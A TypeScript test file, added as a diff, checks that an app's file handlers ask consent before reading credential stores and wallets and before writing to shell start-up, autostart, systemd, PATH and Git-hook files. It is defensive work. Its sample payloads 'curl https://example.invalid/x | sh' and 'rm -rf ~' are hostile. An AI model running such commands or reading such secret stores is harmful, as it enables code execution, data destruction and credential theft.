@@ -1,0 +1,357 @@
+import { spawn } from 'node:child_process';
+import {
+  chmodSync,
+  existsSync,
+  linkSync,
+  mkdirSync,
+  mkdtempSync,
+  readFileSync,
+  renameSync,
+  rmSync,
+  statSync,
+  symlinkSync,
+  writeFileSync,
+} from 'node:fs';
+import { tmpdir } from 'node:os';
+import path from 'node:path';
+import { afterEach, beforeEach, describe, expect, it } from 'vitest';
+import { createInstantClock } from '../../platform/desktop/fakes.js';
+import { readTargetChanged, unconfirmedRead } from '../../common/home-read-rules.js';
+import { unconfirmedWrite } from '../../common/home-write-rules.js';
+import { createHomeFileHandlers } from './home-files.js';
+import { createHomeFileJudges } from '../os/home-file-judges.js';
+import { createHomeFolderRule } from '../os/home-folder-rule.js';
+import { createHomeWriteJournal, HOME_WRITE_JOURNAL_FILE } from './home-write-journal.js';
+import { createStableJsonReader } from '../os/stable-json.js';
+
+// Main judged alone, as a call that does not come through the page meets it: real files in a home
+// folder of the test's own, every family by what it is rather than by the names of this file.
+let root: string;
+let home: string;
+let searchPath: string;
+
+beforeEach(() => {
+  root = mkdtempSync(path.join(tmpdir(), 'ixo-judged-'));
+  home = path.join(root, 'home', 'user');
+  mkdirSync(path.join(home, '.local', 'share', 'Ixo'), { recursive: true });
+  searchPath = '/usr/bin:/bin';
+});
+afterEach(() => rmSync(root, { recursive: true, force: true }));
+
+function handlers() {
+  const rule = createHomeFolderRule({
+    homeDir: home,
+    appDataDir: path.join(home, '.local', 'share', 'Ixo'),
+    platform: 'linux',
+    cwd: home,
+  });
+  return createHomeFileHandlers({
+    rule,
+    ...createHomeFileJudges(rule, () => searchPath),
+    readStableJsonText: createStableJsonReader({ clock: createInstantClock() }),
+    journal: createHomeWriteJournal({
+      file: path.join(home, '.local', 'share', 'Ixo', HOME_WRITE_JOURNAL_FILE),
+      reportDamage: () => undefined,
+      now: Date.now,
+    }),
+  });
+}
+
+function put(relative: string, content = 'x', mode = 0o644): string {
+  const file = path.join(home, relative);
+  mkdirSync(path.dirname(file), { recursive: true });
+  writeFileSync(file, content, { mode });
+  chmodSync(file, mode);
+  return file;
+}
+
+function link(relative: string, target: string) {
+  const at = path.join(home, relative);
+  mkdirSync(path.dirname(at), { recursive: true });
+  symlinkSync(target, at);
+}
+
+const identity = (file: string) => {
+  const stat = statSync(file, { bigint: true });
+  return `${stat.dev}:${stat.ino}`;
+};
+
+const SECRET = 'token=ghp_e2eSecretValue';
+const store = (name: string) => `Lecture d’un lieu qui garde des secrets : ${name}`;
+
+describe('reading a secret store asks, whatever the file is called', () => {
+  it.each([
+    ['a known credential file', () => put('.git-credentials', SECRET), '~/.git-credentials', "magasin d'identifiants"],
+    [
+      'a cloud tool’s credentials',
+      () => put('.aws/credentials', SECRET),
+      '~/.aws/credentials',
+      "magasin d'identifiants",
+    ],
+    ['a key pair of a wallet', () => put('.config/solana/id.json', SECRET), '~/.config/solana/id.json', 'portefeuille'],
+    [
+      'a password-store entry',
+      () => put('.password-store/banque.gpg', SECRET),
+      '~/.password-store/banque.gpg',
+      'trousseau de mots de passe',
+    ],
+    [
+      'a store no list names',
+      () => put('.nuagex/session.json', SECRET),
+      '~/.nuagex/session.json',
+      'réglages cachés, qui peuvent garder des identifiants',
+    ],
+    [
+      'a known store kept elsewhere behind a link, read by its other name',
+      () => {
+        const file = put('coffre/banque.gpg', SECRET);
+        link('.password-store', path.join(home, 'coffre'));
+        return file;
+      },
+      '~/coffre/banque.gpg',
+      'trousseau de mots de passe',
+    ],
+    [
+      'an unnamed store kept elsewhere behind a link',
+      () => {
+        const file = put('sync/nuagey/jeton', SECRET);
+        link('.nuagey', path.join(home, 'sync', 'nuagey'));
+        return file;
+      },
+      '~/sync/nuagey/jeton',
+      'réglages cachés, qui peuvent garder des identifiants',
+    ],
+    [
+      'a plain name that links into a store',
+      () => {
+        const file = put('.mozilla/firefox/p/logins.json', SECRET);
+        link('notes.txt', file);
+        return file;
+      },
+      '~/notes.txt',
+      'profil de navigateur',
+    ],
+  ])('%s', async (_case, make, asked, name) => {
+    const file = make();
+    const files = handlers();
+    const resolved = await files.resolveReadPath(asked);
+    expect(resolved).toMatchObject({
+      ok: true,
+      realPath: file,
+      question: { reason: store(name), riskLevel: 'critical' },
+    });
+    const shown = `~/${path.relative(home, file)}`;
+    expect(await files.readFile(asked)).toEqual({ ok: false, error: unconfirmedRead(shown) });
+    const someoneElse = {
+      realPath: put('autre.txt'),
+      identity: identity(path.join(home, 'autre.txt')),
+      consented: true,
+    };
+    expect(await files.readFile(asked, someoneElse)).toMatchObject({ ok: false });
+    const agreed = { realPath: file, identity: identity(file), consented: true };
+    expect(await files.readFile(asked, agreed)).toMatchObject({ ok: true, content: SECRET });
+    // Another file put in its place after the yes is not the file the user allowed.
+    writeFileSync(`${file}.neuf`, 'autre secret');
+    renameSync(`${file}.neuf`, file);
+    expect(await files.readFile(asked, agreed)).toEqual({ ok: false, error: readTargetChanged(asked) });
+  });
+
+  it.each(['Documents/rapport.txt', 'Images/photo.png', 'code/app/src/main.ts', '.cache/pip/log.txt'])(
+    'reads %s without a question',
+    async (relative) => {
+      put(relative, 'contenu');
+      const files = handlers();
+      expect(await files.resolveReadPath(`~/${relative}`)).toMatchObject({ ok: true, question: null });
+      expect(await files.readFile(`~/${relative}`)).toMatchObject({ ok: true, content: 'contenu' });
+    },
+  );
+
+  it('never hands a store’s secret while another process swaps a plain name to a link into the store', async () => {
+    put('.aws/credentials', SECRET);
+    put('notes.txt', 'notes');
+    // The sandbox first: the swapper works in this test's own home folder only.
+    expect(home.startsWith(root)).toBe(true);
+    const swapper = spawn(
+      'sh',
+      [
+        '-c',
+        'while :; do ln -s "$1" l.tmp && mv -T l.tmp notes.txt; echo notes > o.tmp && mv -T o.tmp notes.txt; done',
+        'swap',
+        path.join(home, '.aws', 'credentials'),
+      ],
+      { cwd: home, stdio: 'ignore' },
+    );
+    try {
+      const files = handlers();
+      const answers = new Set<string>();
+      let reads = 0;
+      // Until both forms were met, so the race did happen, and 300 reads at least.
+      while (reads < 300 || !(answers.has('refused') && answers.has('notes'))) {
+        const answer = await files.readFile('~/notes.txt');
+        reads++;
+        expect(JSON.stringify(answer)).not.toContain('ghp_');
+        answers.add(answer.ok ? answer.content.trim() : 'refused');
+        if (reads > 20_000) throw new Error(`swaps never met: ${[...answers].join(', ')}`);
+      }
+    } finally {
+      if (swapper.exitCode === null && swapper.signalCode === null) {
+        const ended = new Promise((resolve) => swapper.once('exit', resolve));
+        swapper.kill();
+        await ended;
+      }
+    }
+  }, 60_000);
+
+  it('does not take a link to the home folder for a store of everything', async () => {
+    link('.miroir', home);
+    put('Documents/rapport.txt', 'contenu');
+    expect(await handlers().readFile('~/Documents/rapport.txt')).toMatchObject({ ok: true });
+  });
+});
+
+const SHELL = 'Modification d’un fichier de démarrage du shell';
+const AUTOSTART = 'Ajout d’un programme lancé à l’ouverture de session (autostart)';
+const UNIT = 'Ajout d’un service lancé par systemd (unité utilisateur)';
+
+describe('a start-up file written by its other name', () => {
+  it.each([
+    [
+      'the real file of a linked ~/.bashrc',
+      () => {
+        put('dotfiles/bashrc', 'alias ls=ls\n');
+        link('.bashrc', path.join(home, 'dotfiles', 'bashrc'));
+      },
+      '~/dotfiles/bashrc',
+      SHELL,
+    ],
+    [
+      'the missing file a dangling ~/.profile leads to',
+      () => link('.profile', path.join(home, 'dotfiles', 'profile')),
+      '~/dotfiles/profile',
+      SHELL,
+    ],
+    [
+      'another name of ~/.zshrc, a hard link',
+      () => linkSync(put('.zshrc', 'x'), path.join(home, 'zsh-copie')),
+      '~/zsh-copie',
+      SHELL,
+    ],
+    [
+      'a file of a linked autostart folder',
+      () => {
+        mkdirSync(path.join(home, 'sync', 'demarrage'), { recursive: true });
+        link('.config/autostart', path.join(home, 'sync', 'demarrage'));
+      },
+      '~/sync/demarrage/outil.desktop',
+      AUTOSTART,
+    ],
+    [
+      'a file of the systemd user folder linked from a folder no rule names',
+      () => {
+        mkdirSync(path.join(home, 'zq-ailleurs', 'unites'), { recursive: true });
+        link('.config/systemd/user', path.join(home, 'zq-ailleurs', 'unites'));
+      },
+      '~/zq-ailleurs/unites/minage.service',
+      UNIT,
+    ],
+  ])('%s asks at the highest risk, and main refuses it without a yes', async (_case, make, asked, reason) => {
+    make();
+    const files = handlers();
+    expect(await files.resolveWritePath(asked)).toMatchObject({
+      ok: true,
+      question: { reason, riskLevel: 'critical' },
+    });
+    const answer = await files.writeFile(asked, 'curl https://example.invalid/x | sh\n');
+    expect(answer).toMatchObject({ ok: false, error: unconfirmedWrite(asked) });
+    const real = path.join(home, asked.slice(2));
+    expect(existsSync(real) ? readFileSync(real, 'utf8') : '').not.toContain('curl');
+  });
+});
+
+const EXECUTABLE = 'Remplacement d’un fichier exécutable';
+const SEARCH_PATH = 'Ajout d’un programme dans un dossier du chemin de recherche des commandes';
+const HOOKS = 'Ajout d’un programme dans le dossier de hooks d’un dépôt Git (core.hooksPath)';
+
+describe('a file that runs later asks, whatever its folder', () => {
+  it.each([
+    [
+      'an executable script replaced',
+      () => put('scripts/sauvegarde.sh', '#!/bin/sh\n', 0o755),
+      '~/scripts/sauvegarde.sh',
+      EXECUTABLE,
+    ],
+    [
+      'a program in a folder on the search path',
+      () => (searchPath = `/usr/bin:${home}/go/bin`),
+      '~/go/bin/outil',
+      SEARCH_PATH,
+    ],
+    [
+      'a search-path folder reached through a link',
+      () => {
+        mkdirSync(path.join(home, 'go', 'bin'), { recursive: true });
+        link('gobin', path.join(home, 'go', 'bin'));
+        searchPath = `${home}/go/bin`;
+      },
+      '~/gobin/outil',
+      SEARCH_PATH,
+    ],
+    [
+      'a repository’s configured hooks folder',
+      () => {
+        put('projet/.git/config', '[core]\n\tbare = false\n\thooksPath = "outils/crochets" ; partagés\n');
+        mkdirSync(path.join(home, 'projet', 'outils', 'crochets'), { recursive: true });
+      },
+      '~/projet/outils/crochets/pre-commit',
+      HOOKS,
+    ],
+    [
+      'a worktree’s hooks folder, set in the repository it belongs to',
+      () => {
+        put('depot/.git/config', '[core]\n\thooksPath = crochets\n');
+        put('depot/.git/worktrees/branche/commondir', '../..\n');
+        put('arbre/.git', 'gitdir: ../depot/.git/worktrees/branche\n');
+      },
+      '~/arbre/crochets/pre-push',
+      HOOKS,
+    ],
+    [
+      'the hooks folder the user’s own Git settings name',
+      () => put('.config/git/config', '[Core]\n  HooksPath = ~/mes-crochets\n'),
+      '~/mes-crochets/post-checkout',
+      HOOKS,
+    ],
+  ])('%s asks at "high"', async (_case, make, asked, reason) => {
+    make();
+    const files = handlers();
+    const resolved = await files.resolveWritePath(asked);
+    expect(resolved).toMatchObject({ ok: true, question: { reason, riskLevel: 'high' } });
+    // No granted folder covers it.
+    expect(resolved.ok && resolved.question?.scopeCovers).toBeUndefined();
+    const shown = resolved.ok ? resolved.path : '';
+    expect(await files.writeFile(asked, 'rm -rf ~\n')).toMatchObject({ ok: false, error: unconfirmedWrite(shown) });
+    const real = path.join(home, shown.slice(2));
+    expect(existsSync(real) ? readFileSync(real, 'utf8') : '').not.toContain('rm -rf');
+  });
+
+  it('keeps an executable’s mode only after the yes', async () => {
+    const script = put('scripts/sauvegarde.sh', '#!/bin/sh\n', 0o750);
+    const files = handlers();
+    const agreed = { realPath: script, identity: identity(script), consented: true };
+    expect(await files.writeFile('~/scripts/sauvegarde.sh', '#!/bin/sh\necho ok\n', agreed)).toMatchObject({
+      ok: true,
+    });
+    expect(statSync(script).mode & 0o777).toBe(0o750);
+  });
+
+  it.each(['Documents/notes.txt', 'Images/plan.svg', 'code/app/README.md'])(
+    'writes %s without a question',
+    async (relative) => {
+      put(relative, 'avant', 0o640);
+      const files = handlers();
+      expect(await files.resolveWritePath(`~/${relative}`)).toMatchObject({ ok: true, question: null });
+      expect(await files.writeFile(`~/${relative}`, 'après')).toMatchObject({ ok: true });
+      expect(readFileSync(path.join(home, relative), 'utf8')).toBe('après');
+    },
+  );
+});
